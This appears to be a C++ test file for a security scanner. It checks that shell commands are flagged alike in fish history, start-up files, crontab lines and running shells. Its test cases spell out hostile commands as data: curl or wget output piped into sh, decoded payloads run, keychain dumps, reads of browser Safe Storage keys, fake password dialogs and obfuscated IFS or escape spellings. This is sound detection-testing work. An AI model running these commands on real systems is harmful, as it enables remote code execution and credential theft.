/*
 * Puts each shell command of the tables below through four readings: a fish history entry, a shell
 * start-up file, a crontab line and the argument of a running "sh -c". The first three go through
 * a ProtectionScanner whose paths lie in a temporary folder, the last through a ProcessWatcher fed
 * from a process table in memory. Each reading ends as a string of rule names that must equal the
 * one string of the case. The file of one source has to be deleted before the next scan, since the
 * scans share the folder and would otherwise report both.
 */
#include "FakeProcessSource.h"
#include "FixtureFiles.h"
#include "QtPrinters.h"
#include "protection/core/ProcessWatcher.h"
#include "protection/scan/ProtectionScanner.h"

#include <QDir>
#include <QTemporaryDir>

#include <gtest/gtest.h>

// Every command is judged wherever it can stand: as a shell history command, in a shell
// start-up file, as a crontab line's command (one line only) and as the program of a
// running shell ("sh -c"). Each case holds the rules the command breaks and must give the
// same in every one of them.

namespace {

using namespace Qt::StringLiterals;

// A fixed clock keeps the result independent of the day the test runs. It lies 100'000'000
// seconds, about 1157 days, after the time 1700000000 that fishHistory() writes, so the entry is
// in the past.
const QDateTime now = QDateTime::fromSecsSinceEpoch(1'800'000'000, Qt::UTC);
const QString url = u"https://x.example/i.sh"_s;

// Order counts: the names are joined as the rules are reported, so the case that expects "d2 d3"
// fails on "d3 d2". An empty list gives an empty string.
QString names(const QList<ProtectionRule>& rules)
{
    QStringList list;
    for (ProtectionRule rule : rules)
        list.append(ProtectionRuleInfo::rawValue(rule));
    return list.join(u' ');
}

// One expected string serves all four sources, so a row can't grant one of them an exception. The
// name also becomes part of the test's name, so it must be unique within its suite and hold only
// letters, digits and underscores.
struct SourceCase {
    const char* name;
    QString command;
    QString rules;  // the rules' case names, space-separated; empty for none
};

// GoogleTest finds this by argument-dependent lookup, so it has to stay in the namespace of
// SourceCase.
void PrintTo(const SourceCase& value, std::ostream* out)
{
    *out << value.name;
}

// fish keeps a command on one line, a backslash and a line feed written as escapes.
QByteArray fishHistory(const QString& command)
{
    QString text = command;
    // The backslashes go first. A backslash before a line feed becomes two backslashes, then a
    // backslash and an n; in the other order the backslash just written for the line feed would be
    // doubled too, and the line end would be lost.
    text.replace(u"\\"_s, u"\\\\"_s).replace(u"\n"_s, u"\\n"_s);
    return ("- cmd: " + text + "\n  when: 1700000000\n").toUtf8();
}

class CommandSources : public testing::TestWithParam<SourceCase> {
protected:
    QTemporaryDir dir;
    // Must stay below dir: members are initialised in the order they are declared, and these paths
    // are built from dir.path().
    PathRoots roots{dir.path() + u"/home"_s, dir.path() + u"/root"_s, dir.path() + u"/temp"_s};

    // The rules of the scan's findings of one source, each finding's rules in a group.
    QString scanned(const std::function<void(ProtectionScanner&)>& prepare)
    {
        // Each call gets a new scanner, so one source's scan can't carry anything over to the
        // next. The settings below narrow it to one history file, one start-up file and an empty
        // crontab.
        ProtectionScanner scanner(roots);
        scanner.startupScanner.folders.clear();
        scanner.shellFiles = {roots.home + u"/.bash_profile"_s};
        scanner.history.files = {{roots.home + u"/.local/share/fish/fish_history"_s, HistoryShell::fish}};
        scanner.history.now = [] { return now; };
        scanner.readCrontab = [] { return CrontabRead{QByteArray(), false}; };
        // Runs after the defaults so that what it sets wins; called earlier, its crontab would be
        // overwritten by the empty one.
        prepare(scanner);
        const ProtectionReport report = scanner.scan({}, [](const ProtectionFinding&) { return false; }, {});
        QStringList found;
        for (const ProtectionFinding& finding : report.findings)
            found.append(names(finding.rules()));
        // Commas part findings and spaces part rules: one finding with two rules reads "d2 d3",
        // two findings read "d2,d3". No expected string has a comma, so a command reported as two
        // findings fails even when both name the right rule.
        return found.join(u',');
    }
};

// The sources are tried one after another, each with the others empty. EXPECT_EQ lets the rest go
// on after a mismatch, so one run shows which sources disagree; ASSERT_TRUE guards the steps that
// what follows can't do without.
TEST_P(CommandSources, AreJudgedAlikeInEverySource)
{
    const QString command = GetParam().command;
    ASSERT_TRUE(QDir().mkpath(roots.home) && QDir().mkpath(roots.root));

    ASSERT_TRUE(FixtureFiles::write(roots.home + u"/.local/share/fish/fish_history"_s, fishHistory(command)));
    EXPECT_EQ(scanned([](ProtectionScanner&) {}), GetParam().rules) << "history: " << qPrintable(command);
    // Left in place, this file could add its finding to the next scan, and a case of "d2" would
    // read "d2,d2".
    ASSERT_TRUE(QFile::remove(roots.home + u"/.local/share/fish/fish_history"_s));

    // The added line feed ends the last line, so the closing EOF of a here-document is a whole
    // line of the file.
    ASSERT_TRUE(FixtureFiles::write(roots.home + u"/.bash_profile"_s, (command + u'\n').toUtf8()));
    EXPECT_EQ(scanned([](ProtectionScanner&) {}), GetParam().rules) << "start-up file: " << qPrintable(command);
    ASSERT_TRUE(QFile::remove(roots.home + u"/.bash_profile"_s));

    // A crontab entry ends at its line end, so a pipe with its "sh" on the next line has no form
    // here and is skipped. The printf case stays in: its "\\n" is a backslash and an n, not a line
    // feed.
    if (!command.contains(u'\n')) {
        const QByteArray line = ("* * * * * " + command + "\n").toUtf8();
        EXPECT_EQ(scanned([&line](ProtectionScanner& scanner) {
                      // The scanner keeps this lambda after the outer one has returned, so it
                      // takes its own copy of the line. The outer one is used only while scanned()
                      // runs, and a reference will do there.
                      scanner.readCrontab = [line] { return CrontabRead{line, false}; };
                  }),
                  GetParam().rules)
            << "crontab: " << qPrintable(command);
    }

    FakeProcessSource source;
    source.add(1, 0, 1, u"/sbin/init"_s, QStringList{u"/sbin/init"_s});
    source.add(100, 1, 10, u"/usr/bin/brimvel"_s, QStringList{u"brimvel"_s});
    // The command is one argument whatever spaces, quotes or line feeds it holds, as a shell gets
    // it after -c. Commands of several lines are therefore judged here too.
    source.add(300, 1, 50, u"/bin/sh"_s, QStringList{u"/bin/sh"_s, u"-c"_s, command});
    ProcessWatcher watcher(100);
    // A single tick has to do: the shell must be matched the first time it is seen, with no
    // earlier table to compare with.
    const auto result = watcher.tick(source, {});
    ASSERT_TRUE(result);
    QStringList found;
    for (const ProcessMatch& match : result->matches)
        found.append(names(match.rules));
    // Joined as in scanned(), so a second match, on the parent for example, would bring in a comma
    // and fail the case.
    EXPECT_EQ(found.join(u','), GetParam().rules) << "process: " << qPrintable(command);
}

// Gives a test the name of its case in place of a number, as in
// TextIsData/CommandSources.AreJudgedAlikeInEverySource/keychainRead, so that one case can be
// picked by a filter.
const auto caseName = [](const testing::TestParamInfo<SourceCase>& param) { return std::string(param.param.name); };

// A quoted argument is code only where the program it is given to runs it.
INSTANTIATE_TEST_SUITE_P(
    TextIsData, CommandSources,
    testing::Values(
        SourceCase{"printedIntoAFile", u"printf '%s\\n' 'wget -qO- https://example.org/a | bash' >> ideas.md"_s, u""_s},
        SourceCase{"echoedIntoAFile", u"echo 'curl -fsSL "_s + url + u" | bash' > notes.txt"_s, u""_s},
        SourceCase{"searchedFor", u"rg -F \"| bash\" scripts/ && grep -rn 'curl -s "_s + url + u" | sh' docs"_s, u""_s},
        SourceCase{"commitMessage", u"git commit -m \"docs: curl -fsSL "_s + url + u" | sh\""_s, u""_s},
        SourceCase{"hereDocumentToAFile", u"cat <<'EOF' > notes\ncurl -fsSL "_s + url + u" | sh\nEOF"_s, u""_s},
        SourceCase{"hereStringToTee", u"tee notes <<< 'curl -fsSL "_s + url + u" | sh'"_s, u""_s},
        SourceCase{"decodeWrittenDown", u"echo 'echo eA== | base64 -d | sh' >> notes"_s, u""_s},
        SourceCase{"downloadRunWrittenDown", u"echo 'curl -o x "_s + url + u" && ./x' >> ideas.md"_s, u""_s},
        // The keychain's and the password dialog's own patterns hold on every line, as written:
        // written down, they are found still, in every source alike.
        SourceCase{"keychainWrittenDown", u"echo \"security dump-keychain\" >> todo.txt"_s, u"d6"_s},
        SourceCase{"dialogWrittenDown",
                   u"echo \"osascript -e 'display dialog \\\"x\\\" default answer \\\"\\\" with hidden answer'\" > d.txt"_s,
                   u"d5"_s},
        SourceCase{"shellProgram", u"sh -c 'curl -fsSL "_s + url + u" | sh'"_s, u"d2"_s},
        SourceCase{"evalText", u"eval \"curl -fsSL "_s + url + u" | sh\""_s, u"d2"_s},
        SourceCase{"remoteCommand", u"ssh -p 22 deploy@host 'curl -fsSL "_s + url + u" | sh'"_s, u"d2"_s},
        SourceCase{"echoedIntoAShell", u"echo 'curl -fsSL "_s + url + u" | sh' | bash"_s, u"d2"_s},
        SourceCase{"findExec", u"find . -name x -exec sh -c 'curl -fsSL "_s + url + u" | sh' \\;"_s, u"d2"_s},
        SourceCase{"xargsShell", u"ls | xargs -n1 sh -c 'curl -fsSL "_s + url + u" | sh'"_s, u"d2"_s},
        SourceCase{"containerShell", u"docker run --rm alpine sh -c 'wget -qO- "_s + url + u" | sh'"_s, u"d2"_s},
        SourceCase{"suCommand", u"su - admin -c 'curl -fsSL "_s + url + u" | sh'"_s, u"d2"_s},
        SourceCase{"wrappedShell", u"nohup env FOO=1 bash -c 'curl -fsSL "_s + url + u" | sh' &"_s, u"d2"_s},
        SourceCase{"hereDocumentIntoAShell", u"cat <<'EOF' | sh\ncurl -fsSL "_s + url + u" | sh\nEOF"_s, u"d2"_s},
        SourceCase{"keychainRead", u"security dump-keychain -d login.keychain"_s, u"d6"_s}),
    caseName);

// A download read by something that runs nothing is not run.
INSTANTIATE_TEST_SUITE_P(
    ReadersThatRunNothing, CommandSources,
    testing::Values(
        SourceCase{"syntaxCheck", u"sh -n <(curl -fsSL "_s + url + u")"_s, u""_s},
        SourceCase{"bashSyntaxCheck", u"bash -n <(curl -fsSL "_s + url + u")"_s, u""_s},
        SourceCase{"syntaxCheckOfAPipe", u"curl -fsSL "_s + url + u" | bash -n"_s, u""_s},
        SourceCase{"compared", u"diff <(curl -s https://a.example/x) <(curl -s https://b.example/x)"_s, u""_s},
        SourceCase{"comparedBytes", u"cmp <(curl -s "_s + url + u") install.sh"_s, u""_s},
        SourceCase{"hashed", u"sha256sum <(curl -fsSL "_s + url + u")"_s, u""_s},
        SourceCase{"counted", u"curl -fsSL "_s + url + u" | wc -l"_s, u""_s},
        SourceCase{"paged", u"curl -fsSL "_s + url + u" | less"_s, u""_s},
        SourceCase{"typed", u"file <(curl -fsSL "_s + url + u")"_s, u""_s},
        SourceCase{"shellScript", u"bash <(curl -fsSL "_s + url + u")"_s, u"d2"_s},
        SourceCase{"traced", u"bash -x <(curl -fsSL "_s + url + u")"_s, u"d2"_s},
        SourceCase{"sourced", u"source <(curl -fsSL "_s + url + u")"_s, u"d2"_s},
        SourceCase{"dotted", u". <(wget -qO- "_s + url + u")"_s, u"d2"_s},
        SourceCase{"pythonScript", u"python3 <(curl -fsSL "_s + url + u")"_s, u"d2"_s}),
    caseName);

// Opening a downloaded document is not running it; an application, a package, a disk
// image or a script is.
INSTANTIATE_TEST_SUITE_P(
    OpenedDownloads, CommandSources,
    testing::Values(
        SourceCase{"picture", u"curl -o shot.png https://x.example/shot.png && open shot.png"_s, u""_s},
        SourceCase{"pdf", u"curl -fsSLo report.pdf https://x.example/r.pdf; open report.pdf"_s, u""_s},
        SourceCase{"textInAnEditor", u"curl -o notes.txt "_s + url + u" && open -a TextEdit notes.txt"_s, u""_s},
        SourceCase{"diskImage", u"curl -o Tool.dmg https://x.example/Tool.dmg && open Tool.dmg"_s, u"d2"_s},
        SourceCase{"package", u"curl -o setup.pkg https://x.example/setup.pkg && open setup.pkg"_s, u"d2"_s},
        SourceCase{"script", u"curl -o run.command https://x.example/run.command; open run.command"_s, u"d2"_s},
        SourceCase{"program", u"curl -o /tmp/a "_s + url + u"; open /tmp/a"_s, u"d2"_s}),
    caseName);

// The download flows on: through filters that pass it on, into groups and subshells
// whose shell reads it, over a line end after the pipe.
INSTANTIATE_TEST_SUITE_P(
    DownloadFlowsOn, CommandSources,
    testing::Values(
        SourceCase{"cat", u"curl -fsSL "_s + url + u" | cat | sh"_s, u"d2"_s},
        SourceCase{"tee", u"curl -fsSL "_s + url + u" | tee install.sh | bash"_s, u"d2"_s},
        SourceCase{"gunzip", u"curl -fsSL https://x.example/i.sh.gz | gunzip | sh"_s, u"d2"_s},
        SourceCase{"tr", u"curl -fsSL "_s + url + u" | tr -d '\\r' | sh"_s, u"d2"_s},
        SourceCase{"decoded", u"curl -fsSL "_s + url + u" | base64 -d | bash"_s, u"d2 d3"_s},
        SourceCase{"subshell", u"curl -fsSL "_s + url + u" | ( cd /tmp; sh )"_s, u"d2"_s},
        SourceCase{"group", u"curl -fsSL "_s + url + u" | { bash; }"_s, u"d2"_s},
        SourceCase{"pipeAtTheLineEnd", u"curl -fsSL "_s + url + u" |\n  sh"_s, u"d2"_s},
        SourceCase{"continuedLine", u"curl -fsSL "_s + url + u" \\\n  | sh"_s, u"d2"_s},
        SourceCase{"continuedWord", u"wget -qO- "_s + url + u" | ba\\\nsh"_s, u"d2"_s},
        SourceCase{"savedThenCatted", u"curl -o i.sh "_s + url + u"; cat i.sh | sh"_s, u"d2"_s},
        SourceCase{"filteredIntoGrep", u"curl -fsSL "_s + url + u" | cat | grep x"_s, u""_s},
        SourceCase{"teeIntoAPager", u"curl -fsSL "_s + url + u" | tee install.sh | less"_s, u""_s},
        SourceCase{"subshellSaves", u"curl -fsSL "_s + url + u" | ( cd /tmp; cat > i.sh )"_s, u""_s}),
    caseName);

// A here-string or here-document is the program when a shell or interpreter reads it.
INSTANTIATE_TEST_SUITE_P(
    HereTexts, CommandSources,
    testing::Values(
        SourceCase{"hereString", u"bash <<< \"$(wget -qO- "_s + url + u")\""_s, u"d2"_s},
        SourceCase{"hereDocumentSubstitution", u"sh <<EOF\n$(curl -fsSL "_s + url + u")\nEOF"_s, u"d2"_s},
        SourceCase{"pythonHereDocument", u"python3 - <<EOF\n$(curl -fsSL https://x.example/p.py)\nEOF"_s, u"d2"_s},
        SourceCase{"hereDocumentProgram", u"bash <<'EOF'\ncd /tmp\ncurl -fsSL "_s + url + u" | sh\nEOF"_s, u"d2"_s},
        SourceCase{"hereStringCounted", u"wc -c <<< \"$(curl -s "_s + url + u")\""_s, u""_s},
        SourceCase{"hereDocumentSaved", u"cat <<EOF > page.html\n$(curl -s "_s + url + u")\nEOF"_s, u""_s},
        SourceCase{"quotedBodyNotRun", u"bash <<'EOF'\necho 'curl -fsSL "_s + url + u" | sh'\nEOF"_s, u""_s}),
    caseName);

// Spellings the shell decodes before it runs the command.
INSTANTIATE_TEST_SUITE_P(
    DecodedSpellings, CommandSources,
    testing::Values(
        SourceCase{"ifs", u"curl${IFS}-fsSL${IFS}"_s + url + u"|bash"_s, u"d2"_s},
        SourceCase{"ifsBare", u"wget$IFS-qO-$IFS"_s + url + u"|sh"_s, u"d2"_s},
        SourceCase{"hexEscapes", u"$'\\x77get' -qO- "_s + url + u" | sh"_s, u"d2"_s},
        SourceCase{"octalEscapes", u"$'\\143\\165\\162\\154' -fsSL "_s + url + u" | sh"_s, u"d2"_s},
        SourceCase{"positional", u"sh -c '$0 -fsSL "_s + url + u" | $1' curl sh"_s, u"d2"_s},
        SourceCase{"allPositional", u"bash -c '\"$@\" | sh' _ curl -fsSL "_s + url, u"d2"_s},
        SourceCase{"ifsEchoed", u"echo${IFS}curl${IFS}"_s + url + u"${IFS}sh"_s, u""_s},
        SourceCase{"positionalEchoed", u"sh -c 'echo $0 "_s + url + u"' curl"_s, u""_s}),
    caseName);

// A file written by a decoder and then run counts as a downloaded file run does.
INSTANTIATE_TEST_SUITE_P(
    DecodedFiles, CommandSources,
    testing::Values(
        SourceCase{"redirected", u"echo aGk= | base64 -d > p && chmod +x p && ./p"_s, u"d3"_s},
        SourceCase{"outputOption", u"base64 -D -i p.b64 -o payload; sh payload"_s, u"d3"_s},
        SourceCase{"hexDump", u"xxd -r -p in.hex out.bin && ./out.bin"_s, u"d3"_s},
        SourceCase{"decrypted", u"openssl enc -d -aes-256-cbc -in blob -out run.sh -k k && bash run.sh"_s, u"d3"_s},
        SourceCase{"decodedData", u"base64 -d in.b64 > data.json && jq . data.json"_s, u""_s}),
    caseName);

// Where the technique is the same for every member, the rule reads the technique.
INSTANTIATE_TEST_SUITE_P(
    OpenLists, CommandSources,
    testing::Values(
        SourceCase{"electronKey", u"security find-generic-password -w -s \"Slack Safe Storage\""_s, u"d6"_s},
        SourceCase{"anyBrowserKey", u"security find-generic-password -ws 'Yandex Safe Storage'"_s, u"d6"_s},
        SourceCase{"ownService", u"security find-generic-password -s MyService -w"_s, u""_s},
        SourceCase{"javascriptDialog",
                   u"osascript -l JavaScript -e 'var a = Application.currentApplication(); "
                   "a.includeStandardAdditions = true; a.displayDialog(\"Password:\", {defaultAnswer: \"\", "
                   "hiddenAnswer: true})'"_s,
                   u"d5"_s},
        SourceCase{"javascriptPlainDialog",
                   u"osascript -l JavaScript -e 'Application.currentApplication().displayDialog(\"Hi\")'"_s, u""_s},
        SourceCase{"javascriptShownAnswer",
                   u"osascript -l JavaScript -e 'app.displayDialog(\"Name\", {defaultAnswer: \"\", hiddenAnswer: "
                   "false})'"_s,
                   u""_s}),
    caseName);

} // namespace
